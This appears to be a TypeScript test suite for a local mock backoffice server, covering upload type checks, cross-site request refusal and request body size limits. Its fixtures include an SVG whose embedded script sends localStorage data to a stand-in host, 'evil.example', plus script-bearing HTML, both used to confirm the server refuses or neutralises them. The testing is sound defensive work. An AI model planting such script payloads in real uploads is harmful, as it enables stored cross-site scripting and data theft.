// The stand-in as a server that any page in the same browser can reach: what it stores and how it
// serves it, which requests it refuses as sent by another site, and how much of a body it reads.
import { request as httpRequest } from 'node:http'
import type { Socket } from 'node:net'
import { Readable } from 'node:stream'
import { beforeEach, describe, expect, it } from 'vitest'
import { rgbJsonBody } from '../src/lib/rgbJson'
import { MULTIPART_BODY_LIMIT, TEXT_BODY_LIMIT } from './http'
import { API_BASE, DASHBOARD_BASE, DEVICE_BASE, PREVIEW_PATH } from './server'
import { multipart, PNG_BYTES, type Part } from './testRequest'
import { rawRequest, useBackoffice, type RawAnswer, type RawRequest } from './testServer'

const standIn = useBackoffice()
const raw = (path: string, opts: RawRequest = {}) => rawRequest(standIn.port(), path, opts)
const control = async (path: string, body: unknown = {}) => raw(`/__test__/${path}`, { headers: { 'Content-Type': 'application/json' }, body: JSON.stringify(body) })
/** everything the server holds, and the requests it has logged */
const held = async () => [(await control('state')).text, (await control('log')).text]

beforeEach(async () => {
  expect((await control('reset')).status).toBe(200)
})

const reason = (a: RawAnswer) => (a.json() as { content: string }).content

function upload(path: string, file: Part, fields: Record<string, string> = {}, headers: Record<string, string> = {}): Promise<RawAnswer> {
  const { body, contentType } = multipart([...Object.entries(fields).map(([field, data]) => ({ field, data })), file])
  return raw(path, { headers: { 'Content-Type': contentType, ...headers }, body })
}

const DEPARTURE = { applyId: 'apply-1', submit: '10001', carNo: '浙A12345', clockAddr: '演示工地' }
const mainShown = (path: string) => `${PREVIEW_PATH}?fpath=${encodeURIComponent(path)}`

interface Upload {
  endpoint: string
  path: string
  field: string
  fields?: Record<string, string>
  headers?: Record<string, string>
  /** the stored path of a successful reply */
  stored(reply: unknown): string
  /** where the stored file is shown */
  shown(path: string): string
}

const inUrl = (reply: unknown) => (reply as { url: string[] }).url[0]!
const PHOTO_UPLOADS: Upload[] = [
  { endpoint: 'uploadFile', path: `${API_BASE}uploadFile?id=apply-1&type=1`, field: 'files', stored: inUrl, shown: mainShown },
  { endpoint: 'leaveClockFileUpload', path: `${API_BASE}leaveClockFileUpload`, field: 'file', fields: DEPARTURE, stored: inUrl, shown: mainShown },
  { endpoint: 'leaveInspectClockFileUpload', path: `${API_BASE}leaveInspectClockFileUpload`, field: 'file', fields: DEPARTURE, stored: inUrl, shown: mainShown },
  { endpoint: 'inspectuploadFile', path: `${API_BASE}inspectuploadFile?id=pd-1&type=1`, field: 'file', stored: inUrl, shown: mainShown },
  { endpoint: 'problemFileUpload', path: `${API_BASE}problemFileUpload`, field: 'file', stored: inUrl, shown: mainShown },
  { endpoint: 'saveRecordFile', path: `${API_BASE}saveRecordFile`, field: 'fileList', stored: inUrl, shown: mainShown },
  { endpoint: 'InspectWorkloadPhotos', path: `${API_BASE}InspectWorkloadPhotos`, field: 'fileList', stored: inUrl, shown: mainShown },
  {
    endpoint: 'the device server upload',
    path: `${DEVICE_BASE}/file/app/upload`,
    field: 'file',
    stored: (reply) => (reply as { data: { url: string } }).data.url,
    shown: (path) => `${DEVICE_BASE}/file${path}`,
  },
]

const DOCUMENT_UPLOADS: Upload[] = [
  {
    endpoint: 'uploadFile type 2',
    path: `${API_BASE}uploadFile?id=dev-1&type=2`,
    field: 'files',
    headers: { Authorization: 'bearer t0ken', uid: 'u1', client: 'app' },
    stored: inUrl,
    shown: mainShown,
  },
  {
    endpoint: 'an attachment of InspectWorkloadPhotos',
    path: `${API_BASE}InspectWorkloadPhotos`,
    field: 'fileList',
    headers: { Authorization: 'bearer demo-upload-token', uid: 'demo', client: 'app' },
    stored: inUrl,
    shown: mainShown,
  },
]

const SCRIPT_SVG = '<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("//evil.example/?" + localStorage.length)</script></svg>'
const NOT_PICTURES = [
  { kind: 'an HTML page', name: 'x.html', type: 'text/html', data: '<!doctype html><script>alert(localStorage.length)</script>' },
  { kind: 'an SVG', name: 'x.svg', type: 'image/svg+xml', data: SCRIPT_SVG },
  { kind: 'an SVG named x.png', name: 'x.png', type: 'image/png', data: SCRIPT_SVG },
]
const PDF = Buffer.from('%PDF-1.4\n1 0 obj <<>> endobj\n%%EOF\n')

describe('photo uploads take raster pictures only', () => {
  const cases = PHOTO_UPLOADS.flatMap((u) => NOT_PICTURES.map((bad) => ({ ...bad, u, endpoint: u.endpoint })))
  it.each(cases)('$endpoint refuses $kind with 415 and stores nothing', async ({ u, name, type, data }) => {
    const before = standIn.office().world().files.size
    const answer = await upload(u.path, { field: u.field, name, type, data }, u.fields, u.headers)
    expect(answer.status).toBe(415)
    expect(reason(answer)).toMatch(/PNG, JPEG, GIF, WebP, HEIC\/HEIF or AVIF/)
    expect(standIn.office().world().files.size).toBe(before)
  })

  it.each(PHOTO_UPLOADS)('$endpoint takes the first bytes of a PNG and shows them in place as a PNG', async (u) => {
    // the type the phone names does not count: the bytes do
    const answer = await upload(u.path, { field: u.field, name: 'photo', type: 'application/octet-stream', data: PNG_BYTES }, u.fields, u.headers)
    expect(answer.status).toBe(200)
    const shown = await fetch(`${standIn.origin()}${u.shown(u.stored(answer.json()))}`)
    expect(shown.headers.get('content-type')).toBe('image/png')
    expect(shown.headers.get('x-content-type-options')).toBe('nosniff')
    expect(shown.headers.get('content-disposition')).toMatch(/^inline;/)
    expect(Buffer.from(await shown.arrayBuffer())).toEqual(PNG_BYTES)
  })
})

describe('documents take any file, and only a picture is ever shown in place', () => {
  it.each(DOCUMENT_UPLOADS)('$endpoint takes a PDF, served as an attachment under its name with nosniff', async (u) => {
    const answer = await upload(u.path, { field: u.field, name: '检测报告.pdf', type: 'application/pdf', data: PDF }, u.fields, u.headers)
    expect(answer.status).toBe(200)
    const shown = await fetch(`${standIn.origin()}${u.shown(u.stored(answer.json()))}`)
    expect(shown.status).toBe(200)
    expect(shown.headers.get('content-type')).toBe('application/pdf')
    expect(shown.headers.get('x-content-type-options')).toBe('nosniff')
    expect(shown.headers.get('content-disposition')).toMatch(/^attachment; filename\*=UTF-8''\d+-%E6%A3%80%E6%B5%8B%E6%8A%A5%E5%91%8A\.pdf$/)
    expect(Buffer.from(await shown.arrayBuffer())).toEqual(PDF)
  })

  it.each([
    { kind: 'an HTML document', type: 'text/html', data: Buffer.from(NOT_PICTURES[0]!.data), served: 'text/html', disposition: 'attachment' },
    { kind: 'an SVG document', type: 'image/svg+xml', data: Buffer.from(SCRIPT_SVG), served: 'image/svg+xml', disposition: 'attachment' },
    // a picture's signature in front of a page: shown as the picture it claims to be, never as the page
    { kind: 'a PNG signature before a page', type: 'text/html', data: Buffer.concat([PNG_BYTES, Buffer.from('<script>alert(1)</script>')]), served: 'image/png', disposition: 'inline' },
  ])('$kind is stored and served as $served, $disposition', async ({ type, data, served, disposition }) => {
    const u = DOCUMENT_UPLOADS[0]!
    const answer = await upload(u.path, { field: u.field, name: 'x.html', type, data }, {}, u.headers)
    expect(answer.status).toBe(200)
    const shown = await fetch(`${standIn.origin()}${u.shown(u.stored(answer.json()))}`)
    expect([shown.headers.get('content-type'), shown.headers.get('content-disposition')?.split(';')[0]]).toEqual([served, disposition])
    expect(shown.headers.get('x-content-type-options')).toBe('nosniff')
  })
})

describe('requests from other sites change nothing', () => {
  const notStarted = () => standIn.office().world().testing.applies.find((a) => a.status === 1)!.row.id
  const inspectApply = () => standIn.office().world().inspection.applies[0]!.row.id
  const stop = () => String(standIn.office().world().stops.rows[0]!.record.id)
  const photo = multipart([{ field: 'files', name: 'a.png', type: 'image/png', data: PNG_BYTES }])
  const devicePhoto = multipart([{ field: 'file', name: 'a.png', type: 'image/png', data: PNG_BYTES }])

  const CHANGES: Array<{ what: string; make: () => { path: string; headers: Record<string, string>; body?: string | Buffer } }> = [
    { what: 'a query-only POST starting an application', make: () => ({ path: `${API_BASE}starttime?id=${notStarted()}`, headers: {} }) },
    {
      what: 'a form post',
      make: () => ({ path: `${API_BASE}inspectdeviceList2`, headers: { 'Content-Type': 'application/x-www-form-urlencoded' }, body: `applyId=${inspectApply()}&loginName=10001` }),
    },
    { what: 'JSON without a Content-Type deleting applications', make: () => ({ path: `${API_BASE}deleteInspectApplyIds`, headers: {}, body: JSON.stringify([inspectApply()]) }) },
    {
      what: 'JSON as plain text, as a form can send it',
      make: () => ({ path: `${API_BASE}deleteInspectApplyIds`, headers: { 'Content-Type': 'text/plain' }, body: JSON.stringify([inspectApply()]) }),
    },
    { what: 'a photo upload', make: () => ({ path: `${API_BASE}uploadFile?id=apply-1&type=1`, headers: { 'Content-Type': photo.contentType }, body: photo.body }) },
    {
      what: "the dashboard server's change",
      make: () => ({
        path: `${DASHBOARD_BASE}/gps-cars-travel/updateStopStatus`,
        headers: { 'Content-Type': 'application/json' },
        body: JSON.stringify({ id: stop(), abnormalReason: '演示', status: 1 }),
      }),
    },
    { what: "the device server's upload", make: () => ({ path: `${DEVICE_BASE}/file/app/upload`, headers: { 'Content-Type': devicePhoto.contentType }, body: devicePhoto.body }) },
  ]

  const FOREIGN: Array<[string, Record<string, string>]> = [
    ['a page of another site', { Origin: 'https://evil.example', 'Sec-Fetch-Site': 'cross-site' }],
    ['an Origin of another site alone', { Origin: 'https://evil.example' }],
    ['a sandboxed page (Origin null)', { Origin: 'null' }],
    ['a cross-site fetch without an Origin', { 'Sec-Fetch-Site': 'cross-site' }],
    ['another port of the same network host', { Host: '192.168.1.20:4310', Origin: 'http://192.168.1.20:5173', 'Sec-Fetch-Site': 'same-site' }],
    ['a loopback page to a network host', { Host: '192.168.1.20:4310', Origin: 'http://127.0.0.1:5173' }],
  ]

  const cases = CHANGES.flatMap((c) => FOREIGN.map(([from, headers]) => ({ what: c.what, make: c.make, from, headers })))
  it.each(cases)('$what from $from: 403 with the reason, and the same world after', async ({ make, headers }) => {
    const before = await held()
    const r = make()
    const answer = await raw(r.path, { headers: { ...r.headers, ...headers }, body: r.body })
    expect(answer.status).toBe(403)
    expect(reason(answer)).toMatch(/changes nothing here/)
    expect(await held()).toEqual(before)
  })

  const ALLOWED: Array<[string, () => Record<string, string>]> = [
    ['Node, with no Origin', () => ({})],
    ['the app the stand-in serves', () => ({ Origin: standIn.origin(), 'Sec-Fetch-Site': 'same-origin' })],
    // Vite's proxy keeps the dev server's Host and Origin
    ['the app through the dev proxy', () => ({ Host: '127.0.0.1:5173', Origin: 'http://127.0.0.1:5173', 'Sec-Fetch-Site': 'same-origin' })],
    ['the app served on a network address', () => ({ Host: '192.168.1.20:4310', Origin: 'http://192.168.1.20:4310', 'Sec-Fetch-Site': 'same-origin' })],
    ['a loopback page on another port', () => ({ Host: `localhost:${standIn.port()}`, Origin: 'http://localhost:5173', 'Sec-Fetch-Site': 'same-site' })],
  ]

  it.each(ALLOWED)('%s starts an application', async (_from, headers) => {
    const id = notStarted()
    const answer = await raw(`${API_BASE}starttime?id=${id}`, { headers: headers() })
    expect([answer.status, (answer.json() as { code: number }).code]).toEqual([200, 200])
    expect(standIn.office().world().actions.started).toContain(id)
  })

  it('answers a GET from another site: reading changes nothing', async () => {
    const answer = await raw(`${DEVICE_BASE}/system/app/tenant/list?pageSize=-1&status=0`, {
      method: 'GET',
      headers: { 'Content-Type': 'application/json', Origin: 'https://evil.example', 'Sec-Fetch-Site': 'cross-site' },
    })
    expect(answer.status).toBe(200)
  })
})

// ---- body limits ----

const MB = 1024 * 1024

interface Cut {
  status: number
  text: string
  /** bytes the server took off the connection */
  read: number
  /** whether the server closed the connection while the body was still being offered */
  cutOff: boolean
}

/**
 * Offers a body that never ends, 64 KB a pull, chunked or under a declared length, and waits for
 * the answer and the connection's end. A server that read on would keep the request going forever.
 */
function sendEndless(path: string, contentType: string, declared?: number, from: Record<string, string> = {}): Promise<Cut> {
  const server = standIn.office().server
  return new Promise((resolve) => {
    const chunk = Buffer.alloc(64 * 1024, 0x30)
    const body = new Readable({
      read() {
        this.push(chunk)
      },
    })
    let status = 0
    let text = ''
    // the server's side of each connection, by the client's port (gone once it closes)
    const accepted = new Map<number | undefined, Socket>()
    const seen = (socket: Socket) => accepted.set(socket.remotePort, socket)
    server.on('connection', seen)
    let localPort: number | undefined
    const headers = { 'Content-Type': contentType, ...(declared === undefined ? {} : { 'Content-Length': String(declared) }), ...from }
    // a connection of its own, none kept from an earlier test
    const req = httpRequest({ host: '127.0.0.1', port: standIn.port(), path, method: 'POST', headers, agent: false }, (res) => {
      status = res.statusCode ?? 0
      res.setEncoding('utf8')
      res.on('data', (c: string) => (text += c))
    })
    req.on('socket', (socket) => socket.on('connect', () => (localPort = socket.localPort)))
    req.on('error', () => {})
    req.on('close', () => {
      server.off('connection', seen)
      const cutOff = !body.destroyed
      body.destroy()
      const serverSide = accepted.get(localPort)
      resolve({ status, text, read: serverSide ? serverSide.bytesRead : NaN, cutOff })
    })
    body.pipe(req)
  })
}

describe('body limits', () => {
  const BODIES = [
    { kind: 'JSON to an endpoint', path: `${API_BASE}uploadRGBFile`, type: 'application/json', limit: TEXT_BODY_LIMIT, mb: '10 MB' },
    { kind: 'a multipart upload', path: `${API_BASE}uploadFile?id=a&type=1`, type: 'multipart/form-data; boundary=x', limit: MULTIPART_BODY_LIMIT, mb: '40 MB' },
    { kind: 'JSON to a test control', path: '/__test__/knobs', type: 'application/json', limit: TEXT_BODY_LIMIT, mb: '10 MB' },
    { kind: 'JSON to the dashboard server', path: `${DASHBOARD_BASE}/gps-cars-travel/updateStopStatus`, type: 'application/json', limit: TEXT_BODY_LIMIT, mb: '10 MB' },
  ]

  it.each(BODIES)('$kind declared over its limit is answered 413 without being read', async ({ path, type, limit, mb }) => {
    const cut = await sendEndless(path, type, limit + 1)
    expect([cut.status, cut.cutOff]).toEqual([413, true])
    expect(cut.text).toContain(mb)
    // one socket read at most: the answer goes out before the body is taken
    expect(cut.read).toBeLessThan(MB)
  })

  // the servers share one reading of bodies: the three kinds of limit suffice
  it.each(BODIES.slice(0, 3))('$kind that runs past its limit is answered 413 and read no further', async ({ path, type, limit, mb }) => {
    const before = await held()
    const cut = await sendEndless(path, type)
    expect([cut.status, cut.cutOff]).toEqual([413, true])
    expect(cut.text).toContain(mb)
    expect(cut.read).toBeGreaterThan(limit)
    expect(cut.read).toBeLessThan(limit + MB)
    expect(await held()).toEqual(before)
  })

  it('refuses an upload from another site before reading its body', async () => {
    const cut = await sendEndless(`${API_BASE}uploadFile?id=a&type=1`, 'multipart/form-data; boundary=x', undefined, { Origin: 'https://evil.example' })
    expect([cut.status, cut.cutOff]).toEqual([403, true])
    expect(cut.read).toBeLessThan(MB)
  })

  it('takes the signature of a fully inked 1080 × 700 pad, the largest body the app sends', async () => {
    const pixels = new Uint8Array(1080 * 700 * 4)
    for (let i = 3; i < pixels.length; i += 4) pixels[i] = 255
    const body = rgbJsonBody('dev-1', pixels, 1080, 700)
    expect(body.length).toBeGreaterThan(7 * MB)
    const answer = await raw(`${API_BASE}uploadRGBFile`, { headers: { 'Content-Type': 'application/json' }, body })
    expect([answer.status, (answer.json() as { code: number }).code]).toEqual([200, 200])
  })

  it('takes a full-size photo of 30 MB', async () => {
    const data = Buffer.concat([PNG_BYTES, Buffer.alloc(30 * MB)])
    const answer = await upload(`${API_BASE}uploadFile?id=a&type=1`, { field: 'files', name: 'big.png', type: 'image/png', data })
    expect(answer.status).toBe(200)
  })
})
